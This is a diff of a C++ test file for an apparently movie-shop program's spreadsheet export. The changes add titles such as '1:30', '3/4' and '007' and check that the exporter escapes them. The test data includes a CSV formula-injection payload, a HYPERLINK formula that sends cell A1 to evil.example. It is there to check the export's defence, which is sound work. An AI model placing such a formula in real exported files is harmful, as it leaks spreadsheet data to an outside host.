@@ -19,8 +19,8 @@ namespace fs = std::filesystem;
 
 const std::string formula = "=HYPERLINK(\"http://evil.example/?\"&A1,\"Click\")";
 
-// The small shop, and movies whose titles a spreadsheet would take for formulas or that hold
-// its separator.
+// The small shop, and movies whose titles a spreadsheet would take for formulas, numbers, dates or
+// times, or that hold its separator.
 void writeShopWithFormulas() {
     writeSmallShop();
     std::vector<MovieRecord> movies = readRecords<MovieRecord>(MOVIES_FILE);
@@ -29,7 +29,9 @@ void writeShopWithFormulas() {
          {formula, std::string("+34 91 555 12 12"), std::string("-2 copias"),
           std::string("@SUM(A1:A9)"), std::string("\tsangrado"), std::string("\rretorno"),
           std::string("'=ya guardado"), std::string("'comilla"), std::string("uno; dos"),
-          std::string("=")}) {
+          std::string("="), std::string("1:30"), std::string("3/4"), std::string("1e5"),
+          std::string("007"), std::string("(3)"), std::string(" 12,5"), std::string("2001, odisea"),
+          std::string("(sin titulo)")}) {
         movies.push_back(shopMovie(code++, title, "Disponible"));
     }
     writeRecords<MovieRecord>(MOVIES_FILE, movies);
@@ -42,15 +44,16 @@ TEST(ExportForASpreadsheet, GuardsFormulasBehindAByteOrderMarkAndSemicolons) {
     const std::string plain = fileText("movies.csv");
     const CliRun run = runMerlanto(folder.path(), {"export", "--for-spreadsheet", "--output", "."});
     ASSERT_EQ(run.status, 0) << run.err;
-    EXPECT_EQ(run.out.substr(0, run.out.find('\n')), "nuevas.mto: 13 records to ./movies.csv");
+    EXPECT_EQ(run.out.substr(0, run.out.find('\n')), "nuevas.mto: 21 records to ./movies.csv");
     const std::string csv = fileText("movies.csv");
     EXPECT_TRUE(
         csv.starts_with("\xEF\xBB\xBF"
                         "code;title;year;genre;duration;director;cast;rating;quantity;"
                         "price;status;renterCode;returnDate\r\n7;Titanic;1997;;"));
-    // A negative number stays a number; a text that starts with a formula's sign is guarded.
-    EXPECT_NE(csv.find("\r\n9;;1999;;\"98 min\r\nmás o menos\";Niño Ñandú;\"Actor \"\"Uno\"\", "
-                       "Actriz Dos\";2;3;-900;Disponible;0;20240109\r\n"),
+    // A negative number stays a number; a text that starts with a formula's sign, or that a
+    // spreadsheet would take for a number ("98 min" among them), is guarded.
+    EXPECT_NE(csv.find("\r\n9;;1999;;\"'98 min\r\nmás o menos\";Niño Ñandú;\"Actor \"\"Uno\"\", "
+                       "Actriz Dos\";2;'3;-900;Disponible;0;20240109\r\n"),
               std::string::npos);
     for (const std::string& cell :
          {std::string("\r\n20;\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Click\"\")\";"),
@@ -58,7 +61,10 @@ TEST(ExportForASpreadsheet, GuardsFormulasBehindAByteOrderMarkAndSemicolons) {
           std::string("\r\n23;'@SUM(A1:A9);"), std::string("\r\n24;'\tsangrado;"),
           std::string("\r\n25;\"'\rretorno\";"), std::string("\r\n26;''=ya guardado;"),
           std::string("\r\n27;''comilla;"), std::string("\r\n28;\"uno; dos\";"),
-          std::string("\r\n29;'=;")}) {
+          std::string("\r\n29;'=;"), std::string("\r\n30;'1:30;"), std::string("\r\n31;'3/4;"),
+          std::string("\r\n32;'1e5;"), std::string("\r\n33;'007;"), std::string("\r\n34;'(3);"),
+          std::string("\r\n35;' 12,5;"), std::string("\r\n36;'2001, odisea;"),
+          std::string("\r\n37;(sin titulo);")}) {
         EXPECT_NE(csv.find(cell), std::string::npos) << cell;
     }
     // The plain export is the one the program has always written.
